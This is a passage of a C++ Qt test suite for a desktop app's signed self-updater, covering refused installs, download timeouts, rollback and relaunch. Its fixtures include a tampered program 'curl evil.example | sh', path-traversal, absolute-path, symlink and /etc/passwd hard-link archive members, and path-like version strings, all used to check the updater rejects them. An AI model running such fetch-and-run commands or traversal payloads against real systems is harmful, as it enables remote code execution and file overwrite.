        QVERIFY(TestEnv::drainQueued());
        // Still one attempt, one archive request and one installingChanged: the second click
        // started nothing.
        QCOMPARE(downloads, 1);
        QCOMPARE(rig.site.count(kArchivePath), 1);
        QCOMPARE(installing.size(), 1);
    }

    void bannerAfterRefusal()
    {
        Rig rig;
        QVERIFY(rig.prepare());
        rig.offer(releaseJson());
        // The .sig reply that serve adds is a valid signature of the 404 body, so the refusal
        // comes from the archive's status.
        rig.serve("introuvable", 404);
        Updater updater(rig.setup());
        QVERIFY(QCoro::waitFor(updater.check()));
        QCoro::waitFor(updater.install());
        QCOMPARE(updater.detail(), kRefusedBySite);
        QVERIFY(updater.detailIsError());
        QCOMPARE(updater.installLabel(), QStringLiteral("Mettre à jour"));
        QVERIFY(updater.bannerVisible());

        // The next attempt clears the error while it runs.
        rig.serve(rig.release());
        QSignalSpy errors(&updater, &Updater::errorChanged);
        QCoro::waitFor(updater.install());
        QCOMPARE(errors.size(), 1);
        QCOMPARE(updater.error(), QString());
    }

    void dismissedStaysHidden()
    {
        Rig rig;
        QVERIFY(rig.prepare());
        rig.offer(releaseJson());
        Updater updater(rig.setup());
        QVERIFY(QCoro::waitFor(updater.check()));
        // A dismissed banner stays hidden even after a later check finds a newer build.
        updater.setDismissed(true);
        QVERIFY(!updater.bannerVisible());
        rig.offer(releaseJson(QStringLiteral("1.4.0"), 14));
        QVERIFY(QCoro::waitFor(updater.check()));
        QCOMPARE(updater.version(), QStringLiteral("1.4.0"));
        QVERIFY(!updater.bannerVisible());
    }

    void installWithNothingAvailable()
    {
        Rig rig;
        QVERIFY(rig.prepare());
        Updater updater(rig.setup());
        QSignalSpy installing(&updater, &Updater::installingChanged);
        const qsizetype logBefore = logText().size();
        // With no check done there is no release: install returns without a signal, a log line or
        // any request.
        QCoro::waitFor(updater.install());
        QCOMPARE(installing.size(), 0);
        QCOMPARE(logText().size(), logBefore);
        QCOMPARE(rig.site.count(), 0);
    }

    void installRefused_data()
    {
        QTest::addColumn<Spoil>("spoil");
        QTest::addColumn<QString>("message");
        // False when the refusal is decided from the link, before anything is fetched.
        QTest::addColumn<bool>("downloads");
        QTest::newRow("link over plain http") << Spoil::HttpLink << kNoLink << false;
        QTest::newRow("no link for this machine") << Spoil::NoLinkForThisMachine << kNoLink << false;
        QTest::newRow("refused by the site") << Spoil::Refused404 << kRefusedBySite << true;
        QTest::newRow("not an archive") << Spoil::NotAnArchive << (kRefused + QStringLiteral("archive illisible.")) << true;
        QTest::newRow("tampered file") << Spoil::TamperedFile << kBadSignature << true;
        QTest::newRow("unsigned archive") << Spoil::Unsigned << kBadSignature << true;
        QTest::newRow("signed with another key") << Spoil::OtherKey << kBadSignature << true;
        QTest::newRow("member climbing out") << Spoil::ParentMember << (kRefused + QStringLiteral("chemin remontant (« .. ») dans l'archive.")) << true;
        QTest::newRow("absolute member") << Spoil::AbsoluteMember << (kRefused + QStringLiteral("chemin absolu dans l'archive.")) << true;
        QTest::newRow("symbolic link member") << Spoil::SymbolicLinkMember << (kRefused + QStringLiteral("lien dans l'archive.")) << true;
        QTest::newRow("hard link member") << Spoil::HardLinkMember << (kRefused + QStringLiteral("lien dans l'archive.")) << true;
        QTest::newRow("no application folder") << Spoil::NoAppFolder << kNoApp << true;
        QTest::newRow("signed bundle without the program") << Spoil::NoProgram << kNoApp << true;
        QTest::newRow("signed build not newer") << Spoil::NotNewer << kNotNewer << true;
        QTest::newRow("larger than allowed") << Spoil::TooLarge << kTooBig << true;
    }

    void installRefused()
    {
        QFETCH(Spoil, spoil);
        QFETCH(QString, message);
        QFETCH(bool, downloads);

        Rig rig;
        QVERIFY(rig.prepare());
        Updater::Setup setup = rig.setup();
        QJsonObject offer = releaseJson();
        const QString outside = rig.root.path() + QStringLiteral("/evil");
        // A bundle with only the program, signed with the right key and listed as archive members
        // under the bundle folder; the crafted archives start from these.
        const QList<Member> honest = [&rig] {
            QTemporaryDir dir;
            const QString app = dir.path() + QLatin1Char('/') + kApp;
            BundleKit::make(app, Bundle::kIdentifier, QStringLiteral("1.3.0"), QStringLiteral("13"),
                            {{QStringLiteral("ombry-voice"), {BundleKit::markerProgram(), true}}});
            Bundle::sign(app, TestKeys::secretKey());
            return BundleKit::membersOf(app, kApp);
        }();
        QByteArray archive = rig.release();
        switch (spoil) {
        case Spoil::HttpLink:
            offer = releaseJson(QStringLiteral("1.3.0"), 13, QStringLiteral("http://cdn.example.org") + kArchivePath);
            break;
        case Spoil::NoLinkForThisMachine:
            offer.insert(QStringLiteral("downloads"), QJsonObject{{QStringLiteral("arm64"), QStringLiteral("https://x.example/a.tar.gz")}});
            break;
        case Spoil::Refused404:
            rig.serve("introuvable", 404);
            break;
        case Spoil::NotAnArchive:
            archive = "<html>Maintenance</html>";
            break;
        // The program's content changes after signing, but serve signs the crafted archive bytes,
        // so only the bundle's own signature can catch the change.
        case Spoil::TamperedFile: {
            QList<Member> members = honest;
            for (Member &member : members) {
                if (member.name.endsWith(QStringLiteral("/ombry-voice")))
                    member.content = "#!/bin/sh\ncurl evil.example | sh\n";
            }
            archive = BundleKit::craft(members);
            break;
        }
        case Spoil::Unsigned: {
            QList<Member> members;
            // Drops every member whose name contains _CodeSignature, leaving a bundle with no
            // signature of its own.
            for (const Member &member : honest) {
                if (!member.name.contains(QStringLiteral("_CodeSignature")))
                    members.append(member);
            }
            archive = BundleKit::craft(members);
            break;
        }
        case Spoil::OtherKey:
            archive = rig.release(QStringLiteral("1.3.0"), QStringLiteral("13"), TestKeys::strangerSecretKey());
            break;
        case Spoil::ParentMember:
            // A member whose name climbs four levels above the bundle folder.
            archive = BundleKit::craft(honest + QList<Member>{{kApp + QStringLiteral("/../../../../evil"), Member::File, "x", {}, 0644}});
            break;
        case Spoil::AbsoluteMember:
            // A member named by an absolute path under the test root.
            archive = BundleKit::craft(honest + QList<Member>{{outside, Member::File, "x", {}, 0644}});
            break;
        case Spoil::SymbolicLinkMember:
            // The link comes first, so later members under lib would be written through it if it
            // were followed.
            archive = BundleKit::craft(QList<Member>{{kApp + QStringLiteral("/lib"), Member::SymbolicLink, {}, outside, 0777}} + honest);
            break;
        case Spoil::HardLinkMember:
            // A hard link to a file outside the archive.
            archive = BundleKit::craft(honest + QList<Member>{{kApp + QStringLiteral("/passwd"), Member::HardLink, {},
                                                                 QStringLiteral("/etc/passwd"), 0644}});
            break;
        case Spoil::NoAppFolder: {
            QList<Member> members;
            for (Member member : honest) {
                // The top folder loses its ".app" ending, so the archive holds no bundle folder by
                // the expected name.
                member.name.replace(kApp, QStringLiteral("Ombry Voice"));
                members.append(member);
            }
            archive = BundleKit::craft(members);
            break;
        }
        case Spoil::NoProgram:
            archive = rig.release(QStringLiteral("1.3.0"), QStringLiteral("13"), TestKeys::secretKey(), false);
            break;
        case Spoil::NotNewer:
            // Signed as build 12 while the feed still says 13: the updater compares the bundle's
            // own build with the running one.
            archive = rig.release(QStringLiteral("1.2.0"), QStringLiteral("12"));
            break;
        case Spoil::TooLarge:
            // The limit drops to half the archive, which the download then passes.
            setup.maxDownload = archive.size() / 2;
            break;
        }
        // Refused404 already set its own reply; serving again would replace the 404.
        if (spoil != Spoil::Refused404)
            rig.serve(archive);
        rig.offer(offer);
        const auto before = BundleKit::snapshot(rig.bundle);
        const QStringList everythingBefore = rig.everything();

        Updater updater(setup);
        QVERIFY(QCoro::waitFor(updater.check()));
        const qsizetype logBefore = logText().size();
        QCoro::waitFor(updater.install());

        QCOMPARE(updater.error(), message);
        QVERIFY(!updater.installing());
        // The offer survives a refused install, so the user may try again.
        QCOMPARE(updater.version(), QStringLiteral("1.3.0")); // may be tried again
        QCOMPARE(rig.site.count(kArchivePath), downloads ? 1 : 0);
        QVERIFY2(logText().mid(logBefore).contains(QStringLiteral("mise à jour : échec (") + message + QLatin1Char(')')),
                 qPrintable(logText().mid(logBefore)));
        QCOMPARE(rig.quits, 0);
        // The installed bundle is untouched, the work folder is gone, and
        // nothing was written anywhere else but the lock beside the bundle.
        QCOMPARE(BundleKit::snapshot(rig.bundle), before);
        QStringList expected = everythingBefore;
        // After a download the only new names are the lock beside the bundle and the work root
        // folders; the work folder inside was removed.
        if (downloads) {
            expected << QStringLiteral("apps/.Ombry Voice.app.verrou") << QStringLiteral("cache")
                     << QStringLiteral("cache/Ombry Voice");
            expected.sort();
        }
        QCOMPARE(rig.everything(), expected);
    }

    // A site that sends a byte now and then never trips the idle limit: the
    // download's own deadline ends it.
    void drippingDownloadMeetsItsDeadline()
    {
        Rig rig;
        QVERIFY(rig.prepare());
        rig.serve(rig.release());
        ScriptedReply drip = ScriptedReply::text(QByteArray(400, 's'));
        // 400 bytes at 20 ms each take 8 s; each byte comes well inside the idle limit, so only
        // the download's overall deadline can stop it.
        drip.dripMs = 20; // 8 s for the whole signature, a byte well within the idle limit
        rig.site.on("GET", kArchivePath + QStringLiteral(".sig"), drip);
        rig.offer(releaseJson());
        Updater updater(rig.setup());
        QVERIFY(QCoro::waitFor(updater.check()));
        // Scaled after the check so only the install's timers shrink.
        Net::setTimeScale(0.005); // idle 0.3 s, deadline about 0.3 s
        const auto restore = qScopeGuard([] { Net::setTimeScale(1); });
        QCoro::waitFor(updater.install());
        QCOMPARE(updater.error(), QStringLiteral("Le service ne répond pas"));
        // The failure came on the signature, which is fetched first, so the archive was never
        // requested.
        QCOMPARE(rig.site.count(kArchivePath), 0);
    }

    // When a download stops, from what it knows without any announced length.
    void downloadTooSlow_data()
    {
        QTest::addColumn<qint64>("elapsedMs");
        QTest::addColumn<qint64>("received");
        QTest::addColumn<bool>("stops");
        const qint64 minute = 60 * 1000;
        const qint64 rate = 16 * 1024; // the minimum, bytes a second
        // Under a minute nothing stops the download, even with no bytes.
        QTest::newRow("nothing yet, first minute") << minute - 1 << qint64(0) << false;
        // After the first minute the bytes received must reach the rate times the time past that
        // minute: at 61 s that is 16 KiB, and 12 bytes stop it.
        QTest::newRow("a byte every 5 s, after 61 s") << minute + 1000 << qint64(12) << true;
        // At 10 min the floor is 540 s × 16 KiB, exactly 9 × 60 × rate, so this passes and one
        // byte fewer stops.
        QTest::newRow("at the minimum rate") << 10 * minute << 9 * 60 * rate << false;
        QTest::newRow("a byte under it") << 10 * minute << 9 * 60 * rate - 1 << true;
        // 900 MiB passes any rate floor; the stop at 30 min comes from an overall deadline that
        // holds however fast the data arrives.
        QTest::newRow("fast, before the deadline") << 30 * minute - 1 << (qint64(900) << 20) << false;
        QTest::newRow("fast, at the deadline") << 30 * minute << (qint64(900) << 20) << true;
    }
    void downloadTooSlow()
    {
        QFETCH(qint64, elapsedMs);
        QFETCH(qint64, received);
        QFETCH(bool, stops);
        QCOMPARE(Updater::downloadTooSlow(elapsedMs, received), stops);
    }

    // A site that trickles the archive without a length is cut at the minimum
    // rate, not after the hours the largest allowed archive would take.
    void tricklingArchiveWithoutLength()
    {
        Rig rig;
        QVERIFY(rig.prepare());
        rig.serve(rig.release());
        // 4 s for the whole body: within any deadline drawn from the largest
        // archive allowed, far under the minimum rate.
        ScriptedReply drip = ScriptedReply::text(QByteArray(4000, 'a'));
        // 4000 bytes at 1 ms each.
        drip.dripMs = 1;
        drip.noLength = true;
        rig.site.on("GET", kArchivePath, drip);
        rig.offer(releaseJson());
        Updater::Setup setup = rig.setup();
        Updater updater(setup);
        QVERIFY(QCoro::waitFor(updater.check()));
        Net::setTimeScale(0.005); // the rate is checked from 0.3 s
        const auto restore = qScopeGuard([] { Net::setTimeScale(1); });
        QCoro::waitFor(updater.install());
        QCOMPARE(updater.error(), QStringLiteral("Le service ne répond pas"));
        // The slow archive stopped the install before any swap, so the installed build is still
        // 12.
        QCOMPARE(Bundle::readInfo(rig.bundle)->build, qint64(12));
    }

    // A quit at any step of an installation (a logout, Ctrl+C) leaves the former
    // bundle in place, or puts it back, and nothing beside it; nothing is relaunched.
    void quitDuringInstall_data()
    {
        QTest::addColumn<Updater::Step>("step");
        QTest::addColumn<QString>("journal");
        // Steps up to Swap end with the former bundle never moved; from Swapped on it is put back.
        const QString kept = QStringLiteral("mise à jour : interrompue avant le remplacement, la version 1.2.0 reste en place");
        const QString back = QStringLiteral("mise à jour : interrompue, retour à la version 1.2.0");
        QTest::newRow("signature download") << Updater::Step::Signature << kept;
        QTest::newRow("archive download") << Updater::Step::Archive << kept;
        QTest::newRow("archive check") << Updater::Step::CheckArchive << kept;
        QTest::newRow("extraction") << Updater::Step::Extract << kept;
        QTest::newRow("bundle check") << Updater::Step::CheckBundle << kept;
        QTest::newRow("copy") << Updater::Step::Copy << kept;
        QTest::newRow("before the swap") << Updater::Step::Swap << kept;
        QTest::newRow("after the swap") << Updater::Step::Swapped << back;
        QTest::newRow("before the relaunch") << Updater::Step::Relaunch << back;
    }
    void quitDuringInstall()
    {
        QFETCH(Updater::Step, step);
        QFETCH(QString, journal);
        Rig rig;
        QVERIFY(rig.prepare());
        rig.offer(releaseJson());
        rig.serve(rig.release());
        const auto before = BundleKit::snapshot(rig.bundle);
        Updater::Setup setup = rig.setup();
        // Null until the Updater exists: the callback is built into the Setup first, and it only
        // runs during install, after target is set.
        Updater *target = nullptr;
        // As the quit after a signal: the worker is told at once, the main
        // thread undoes what it must once its loop turns.
        setup.reached = [&target, step](Updater::Step at) {
            if (at != step)
                return;
            target->requestStop();
            // interrupt() is queued to the main thread while requestStop() takes effect at once,
            // as the existing comment describes.
            QMetaObject::invokeMethod(target, [target] { target->interrupt(); }, Qt::QueuedConnection);
        };
        Updater updater(setup);
        target = &updater;
        QVERIFY(QCoro::waitFor(updater.check()));
        const qsizetype logBefore = logText().size();
        QCoro::waitFor(updater.install());
        // Runs the queued interrupt() if install ended before the main loop turned.
        QCoreApplication::processEvents();

        QVERIFY(!updater.installing());
        QCOMPARE(updater.error(), QStringLiteral("La mise à jour a été interrompue."));
        QCOMPARE(rig.quits, 0);
        QCOMPARE(BundleKit::snapshot(rig.bundle), before);
        // Only the lock and the bundle beside it: no new, former or failure copies remain.
        QCOMPARE(hiddenAndShown(rig.apps), (QStringList{QStringLiteral(".Ombry Voice.app.verrou"), kApp}));
        QCOMPARE(rig.everything().filter(QStringLiteral("cache/Ombry Voice/")), QStringList());
        const QString logged = logText().mid(logBefore);
        // The trailing newline checks the journal line ends where expected.
        QVERIFY2(logged.contains(journal + QLatin1Char('\n')), qPrintable(logged));
        QVERIFY(!logged.contains(QStringLiteral("mise à jour installée")));
        // Only the relaunch helper starts a program, and none was arranged: the
        // program was never told to quit for it.
        QVERIFY(!QFileInfo::exists(rig.mark));
    }

    // The relaunch cut short: a signal while the new build is on trial, or
    // another copy running that a trial would start beside. The former bundle
    // goes back and the next start says why.
    void relaunchCutShort_data()
    {
        QTest::addColumn<bool>("signal");
        QTest::addColumn<QString>("journal");
        QTest::addColumn<QString>("restartError");
        QTest::newRow("signal during the trial")
            << true << QStringLiteral("mise à jour : installation de la version 1.3.0 interrompue, retour à la version précédente")
            << QStringLiteral("L'installation de la version 1.3.0 a été interrompue : Ombry Voice est revenu à la version précédente.");
        QTest::newRow("another copy runs")
            << false
            << QStringLiteral("mise à jour : la version 1.3.0 n'a pas pu être essayée, une autre copie tournait, retour à la version précédente")
            << QStringLiteral("La version 1.3.0 n'a pas pu être essayée pendant qu'une autre copie d'Ombry Voice tournait : "
                              "Ombry Voice est revenu à la version précédente.");
    }
    void relaunchCutShort()
    {
        QFETCH(bool, signal);
        QFETCH(QString, journal);
        QFETCH(QString, restartError);
        Rig rig;
        QVERIFY(rig.prepare());
        rig.offer(releaseJson());
        // A new build that never finishes its start: it says who watches it, and waits.
        QTemporaryDir dir;
        const QString app = dir.path() + QLatin1Char('/') + kApp;
        QVERIFY(BundleKit::make(app, Bundle::kIdentifier, QStringLiteral("1.3.0"), QStringLiteral("13"),
                                {{QStringLiteral("ombry-voice"),
                                  {"#!/bin/sh\necho $PPID > \"$OMBRY_TEST_MARK\"\nexec sleep 30\n", true}}}));
        Bundle::sign(app, TestKeys::secretKey());
        rig.serve(BundleKit::pack(app));
        const auto before = BundleKit::snapshot(rig.bundle);
        Updater::Setup setup = rig.setup();
        // In the signal row nobody holds this lock, so the trial can start.
        setup.instanceLock = rig.root.path() + QStringLiteral("/instance.lock");
        std::optional<HeldLock> copy;
        if (!signal) {
            copy.emplace(setup.instanceLock);
            // held() takes the lock, standing in for another running copy; it stays held until the
            // test ends.
            QVERIFY(copy->held());
        }
        Updater updater(setup);
        QVERIFY(QCoro::waitFor(updater.check()));
        const qsizetype logBefore = logText().size();
        QCoro::waitFor(updater.install());
        QCOMPARE(rig.quits, 1);
        if (signal) {
            // Waits for the full line so the id is not read half written.
            QVERIFY(TestEnv::waitForState([&rig] { return TestEnv::readFile(rig.mark).endsWith('\n'); }));
            const pid_t watcher = pid_t(TestEnv::readFile(rig.mark).trimmed().toLongLong());
            // kill() with 0 or a negative id targets process groups, so only an id above 1 is
            // signalled.
            QVERIFY(watcher > 1);
            QCOMPARE(::kill(watcher, SIGTERM), 0);
        }
        // The former bundle leaving its side name means the rollback is done.
        QVERIFY(TestEnv::waitForState([&rig] { return !QFileInfo::exists(rig.beside(QStringLiteral(".ancien"))); }));
        QCOMPARE(BundleKit::snapshot(rig.bundle), before);
        if (!signal) {
            // The helper has put the former bundle back; once it has ended too, it
            // starts nothing more.
            QVERIFY(TestEnv::waitForState([&rig] { return rig.relaunchesEnded(1); }));
            QVERIFY(!QFileInfo::exists(rig.mark)); // no program started beside the running copy
        }

        // A fresh Updater stands for the next start; it reads the outcome the relaunch left and
        // reports it as its error.
        Updater restarted(rig.setup());
        restarted.start();
        QCoreApplication::processEvents();
        QCOMPARE(restarted.error(), restartError);
        QVERIFY2(logText().mid(logBefore).contains(journal), qPrintable(logText().mid(logBefore)));
    }

    // Crafted releases, and the first start of a new build deciding whether it stays.
    void releaseOutcome_data()
    {
        QTest::addColumn<Trial>("trial");
        QTest::addColumn<QString>("error");       // what install() ends in
        QTest::addColumn<qint64>("buildAfter");   // once any relaunch is over
        QTest::addColumn<QByteArray>("started");  // which program started: the mark it left
        QTest::addColumn<QString>("journal");     // a line the journal gains
        QTest::addColumn<QString>("restartError"); // what the next start shows in the banner

        const QString fail = QStringLiteral("mise à jour : échec (");
        QTest::newRow("unsigned archive of nested folders")
            << Trial::UnsignedDeepArchive << kUnsigned << qint64(12) << QByteArray() << fail + kUnsigned + QLatin1Char(')') << QString();
        QTest::newRow("not an archive, signed by another key")
            << Trial::OtherKeyNotAnArchive << kBadSignature << qint64(12) << QByteArray()
            << QStringLiteral("signature de l'archive refusée") << QString();
        QTest::newRow("redirected to another origin")
            << Trial::RedirectedElsewhere << kRedirected << qint64(12) << QByteArray() << fail + kRedirected + QLatin1Char(')')
            << QString();
        QTest::newRow("redirected within the site") << Trial::RedirectedWithinTheSite << QString() << qint64(13)
                                                    << QByteArray("après\n") << QStringLiteral("mise à jour installée : 1.3.0")
                                                    << QString();
        QTest::newRow("new build exits at once")
            << Trial::ExitsAtOnce << QString() << qint64(12) << QByteArray("ancienne\n")
            << QStringLiteral("mise à jour : la version 1.3.0 n'a pas démarré, retour à la version précédente")
            << QStringLiteral("La version 1.3.0 n'a pas démarré : Ombry Voice est revenu à la version précédente.");
        QTest::newRow("new build starts") << Trial::StartsWell << QString() << qint64(13) << QByteArray("après\n")
                                          << QStringLiteral("mise à jour installée : 1.3.0") << QString();
    }

    void releaseOutcome()
    {
        QFETCH(Trial, trial);
        QFETCH(QString, error);
        QFETCH(qint64, buildAfter);
        QFETCH(QByteArray, started);
        QFETCH(QString, journal);
        QFETCH(QString, restartError);

        Rig rig;
        QVERIFY(rig.prepare());
        FakeHttpService elsewhere;
        QVERIFY(elsewhere.start());
        rig.offer(releaseJson());
        // A 302 whose Location header gives the target.
        const auto redirect = [&rig](const QString &from, const QString &to) {
            ScriptedReply moved = ScriptedReply::text({}, 302);
            moved.headers.append({"Location", to.toUtf8()});
            rig.site.on("GET", from, moved);
        };
        const QString mirror = QStringLiteral("/mirror/ombry.tar.gz");
        switch (trial) {
        case Trial::UnsignedDeepArchive:
            rig.serve(BundleKit::craft({{kApp + QStringLiteral("/a").repeated(200) + QStringLiteral("/gros"), Member::File,
                                         QByteArray(1000, 'z'), {}, 0644}}),
                      200, QByteArray());
            break;
        case Trial::OtherKeyNotAnArchive:
            rig.serve("<html>Maintenance</html>", 200, TestKeys::strangerSecretKey());
            break;
        case Trial::RedirectedElsewhere: {
            const QByteArray archive = rig.release();
            // The other site would serve a correctly signed release, so only the redirect itself
            // can cause the refusal.
            elsewhere.on("GET", kArchivePath, ScriptedReply::text(archive));
            elsewhere.on("GET", kArchivePath + QStringLiteral(".sig"),
                         ScriptedReply::text(BundleKit::signatureOf(archive, TestKeys::secretKey())));
            redirect(kArchivePath, elsewhere.url(kArchivePath));
            redirect(kArchivePath + QStringLiteral(".sig"), elsewhere.url(kArchivePath + QStringLiteral(".sig")));
            break;
        }
        case Trial::RedirectedWithinTheSite:
            // The release is served only at the mirror path; the archive redirect is absolute on
            // the same site, the signature's relative.
            rig.serve(rig.release(), 200, TestKeys::secretKey(), mirror);
            redirect(kArchivePath, rig.site.url(mirror));
            redirect(kArchivePath + QStringLiteral(".sig"), mirror + QStringLiteral(".sig"));
            break;
        case Trial::ExitsAtOnce: {
            QTemporaryDir dir;
            const QString app = dir.path() + QLatin1Char('/') + kApp;
            // A signed new build whose program exits at once, so the trial fails and the former
            // build must start instead.
            QVERIFY(BundleKit::make(app, Bundle::kIdentifier, QStringLiteral("1.3.0"), QStringLiteral("13"),
                                    {{QStringLiteral("ombry-voice"), {"#!/bin/sh\nexit 1\n", true}}}));
            Bundle::sign(app, TestKeys::secretKey());
            rig.serve(BundleKit::pack(app));
            break;
        }
        case Trial::StartsWell:
            rig.serve(rig.release());
            break;
        }
        const auto before = BundleKit::snapshot(rig.bundle);

        Updater updater(rig.setup());
        QVERIFY(QCoro::waitFor(updater.check()));
        const qsizetype logBefore = logText().size();
        QCoro::waitFor(updater.install());
        QCOMPARE(updater.error(), error);
        // The program is told to quit exactly when install ends without an error.
        QCOMPARE(rig.quits, error.isEmpty() ? 1 : 0);
        if (!started.isEmpty()) {
            // The relaunch is over once a program has started and the former bundle is gone:
            // deleted behind a healthy start, or back in its place.
            QVERIFY(TestEnv::waitForState([&rig] { return TestEnv::readFile(rig.mark).endsWith('\n'); }));
            QVERIFY(TestEnv::waitForState([&rig] { return !QFileInfo::exists(rig.beside(QStringLiteral(".ancien"))); }));
        }
        // Rows where no program started expect the mark still empty.
        QCOMPARE(TestEnv::readFile(rig.mark), started);
        QCOMPARE(Bundle::readInfo(rig.bundle)->build, buildAfter);
        if (buildAfter == 12)
            QCOMPARE(BundleKit::snapshot(rig.bundle), before);
        // The other site never receives a request, redirects to it included.
        QCOMPARE(elsewhere.count(), 0);

        // The next start of whichever build is in place.
        Updater restarted(rig.setup());
        restarted.start();
        QCoreApplication::processEvents();
        QCOMPARE(restarted.error(), restartError);
        // The banner says so in place of the release note.
        QTRY_VERIFY(restarted.bannerVisible());
        // A relaunch failure replaces the first release note in the banner.
        QCOMPARE(restarted.detail(), restartError.isEmpty() ? QStringLiteral("Dictée plus rapide") : restartError);
        QVERIFY2(logText().mid(logBefore).contains(journal), qPrintable(logText().mid(logBefore)));
        QCOMPARE(hiddenAndShown(rig.apps), (QStringList{QStringLiteral(".Ombry Voice.app.verrou"), kApp}));
    }

    // A build started on trial reports a finished start-up through its own
    // bundle's trial file only, while the relaunch still holds the lock.
    void startEndsTheTrial_data()
    {
        QTest::addColumn<QString>("suffix");
        QTest::addColumn<bool>("removed");
        QTest::newRow("its own trial file") << QStringLiteral(".essai") << true;
        QTest::newRow("any other file") << QStringLiteral(".autre") << false;
    }

    void startEndsTheTrial()
    {
        QFETCH(QString, suffix);
        QFETCH(bool, removed);
        Rig rig;
        QVERIFY(rig.prepare());
        rig.offer(releaseJson());
        const QString file = rig.beside(suffix);
        QVERIFY(TestEnv::writeFile(file, QByteArray()));
        // Held for the whole test, as a relaunch in progress would hold it.
        HeldLock relaunch(Updater::lockPath(rig.bundle));
        QVERIFY(relaunch.held());
        Updater::Setup setup = rig.setup();
        // Only a file the Updater recognises as its own bundle's trial file is removed.
        setup.trial = file;
        {
            // Scoped so the Updater is destroyed before the file is checked.
            Updater updater(setup);
            updater.start();
            QVERIFY(QFileInfo::exists(file)); // not before the event loop turns
            QCoreApplication::processEvents();
        }
        QCOMPARE(!QFileInfo::exists(file), removed);
    }

    // What interrupted installations left: their work folders, unless one is
    // in use, and the items beside the bundle, unless its lock is held.
    void startSweepsWhatInstallationsLeft_data()
    {
        QTest::addColumn<bool>("bundleLocked");
        QTest::newRow("bundle free") << false;
        QTest::newRow("relaunch in progress") << true;
    }

    void startSweepsWhatInstallationsLeft()
    {
        QFETCH(bool, bundleLocked);
        Rig rig;
        QVERIFY(rig.prepare());
        rig.offer(releaseJson());
        const QString abandoned = rig.workRoot + QStringLiteral("/update-abandon");
        // An abandoned work folder nested 100 levels deep, to be removed whole.
        QVERIFY(TestEnv::writeFile(abandoned + QStringLiteral("/d").repeated(100) + QStringLiteral("/gros"), "z"));
        const QString running = rig.workRoot + QStringLiteral("/update-encours");
        QVERIFY(TestEnv::writeFile(running + QStringLiteral("/paquet.tar.gz"), "z"));
        // A locked work folder counts as in use and must stay.
        HeldLock inUse(running);
        QVERIFY(inUse.held());
        // A plain file in the work root, expected to stay.
        QVERIFY(TestEnv::writeFile(rig.workRoot + QStringLiteral("/autre.txt"), "garder"));
        const QStringList leftovers{QStringLiteral(".nouveau"), QStringLiteral(".ancien"), QStringLiteral(".échec"),
                                    QStringLiteral(".essai")};
        for (const QString &suffix : leftovers)
            QVERIFY(TestEnv::writeFile(rig.beside(suffix) + (suffix == QStringLiteral(".essai") ? QString() : QStringLiteral("/x")), "x"));
        // Built in both rows, which creates the lock file, but locked only when held() is called.
        HeldLock relaunch(Updater::lockPath(rig.bundle));
        if (bundleLocked)
            QVERIFY(relaunch.held());
        {
            Updater updater(rig.setup());
            updater.start();
            QCoreApplication::processEvents();
        } // waits for the sweep

        QCOMPARE(hiddenAndShown(rig.workRoot), (QStringList{QStringLiteral("autre.txt"), QStringLiteral("update-encours")}));
        QStringList beside = hiddenAndShown(rig.apps);
        beside.sort();
        QStringList expected{QStringLiteral(".Ombry Voice.app.verrou"), kApp};
        if (bundleLocked) {
            // With the bundle locked, every leftover beside it stays untouched.
            for (const QString &suffix : leftovers)
                expected.append(QStringLiteral(".") + kApp + suffix);
        }
        expected.sort();
        QCOMPARE(beside, expected);
    }

    void installNotFromABundle()
    {
        Rig rig;
        QVERIFY(rig.prepare());
        rig.offer(releaseJson());
        rig.serve(rig.release());
        Updater::Setup setup = rig.setup();
        // No bundle path and build 0: the install is refused before any download.
        setup.bundle.clear();
        setup.runningBuild = 0;
        Updater updater(setup);
        QVERIFY(QCoro::waitFor(updater.check()));
        QCoro::waitFor(updater.install());
        QVERIFY2(updater.error().startsWith(QStringLiteral("Cette copie d'Ombry Voice ne vient pas d'un paquet")),
                 qPrintable(updater.error()));
        QCOMPARE(rig.site.count(kArchivePath), 0);
    }

    void installWithoutKey()
    {
        Rig rig;
        QVERIFY(rig.prepare());
        rig.offer(releaseJson());
        rig.serve(rig.release());
        Updater::Setup setup = rig.setup();
        // Without a key nothing can be verified, so the install stops with the signature message
        // before requesting the archive.
        setup.publicKey.clear();
        Updater updater(setup);
        QVERIFY(QCoro::waitFor(updater.check()));
        const auto before = BundleKit::snapshot(rig.bundle);
        QCoro::waitFor(updater.install());
        QCOMPARE(updater.error(), kBadSignature);
        QCOMPARE(BundleKit::snapshot(rig.bundle), before);
        QCOMPARE(rig.site.count(kArchivePath), 0);
    }

    void installSucceeds_data()
    {
        QTest::addColumn<QString>("version");
        QTest::newRow("plain version") << QStringLiteral("1.3.0");
        // Feed text never becomes a path.
        QTest::newRow("version that names a path") << QStringLiteral("../../escape");
        QTest::newRow("version with a slash and controls") << QStringLiteral("/tmp/x\n\x1b[0m");
    }

    void installSucceeds()
    {
        QFETCH(QString, version);
        Rig rig;
        QVERIFY(rig.prepare());
        rig.offer(releaseJson(version, 13));
        rig.serve(rig.release());
        Updater updater(rig.setup());
        QVERIFY(QCoro::waitFor(updater.check()));
        const qsizetype logBefore = logText().size();
        const QStringList tempBefore = QDir(QDir::tempPath()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot);
        QCoro::waitFor(updater.install());

        QCOMPARE(updater.error(), QString());
        // Stays true after success since the program has been told to quit.
        QVERIFY(updater.installing()); // the process is about to end
        QCOMPARE(rig.quits, 1);
        // The log line carries the printable form of the version.
        QVERIFY2(logText().mid(logBefore).contains(QStringLiteral("mise à jour installée : ") + Updater::printable(version) + QLatin1Char('\n')),
                 qPrintable(logText().mid(logBefore)));
        const auto info = Bundle::readInfo(rig.bundle);
        QVERIFY(info);
        QCOMPARE(info->build, qint64(13));
        QCOMPARE(Bundle::verify(rig.bundle, TestKeys::publicKey()).build, qint64(13));
        // Work folder and staging copy gone; nothing new in the temporary folder.
        QCOMPARE(rig.everything().filter(QStringLiteral("cache/Ombry Voice/")), QStringList());
        // Nothing named after the version appears under the root or in the temporary folder.
        QVERIFY(rig.everything().filter(QStringLiteral("escape")).isEmpty());
        QCOMPARE(QDir(QDir::tempPath()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot).filter(QStringLiteral("escape")),
                 tempBefore.filter(QStringLiteral("escape")));
        // The helper started the new program once the old process was gone.
        QVERIFY(TestEnv::waitForState([&rig] { return QFileInfo::exists(rig.mark); }));
        QVERIFY(TestEnv::waitForState([&rig] { return TestEnv::readFile(rig.mark) == "après\n"; }));
        // Once it had started, the former bundle went.
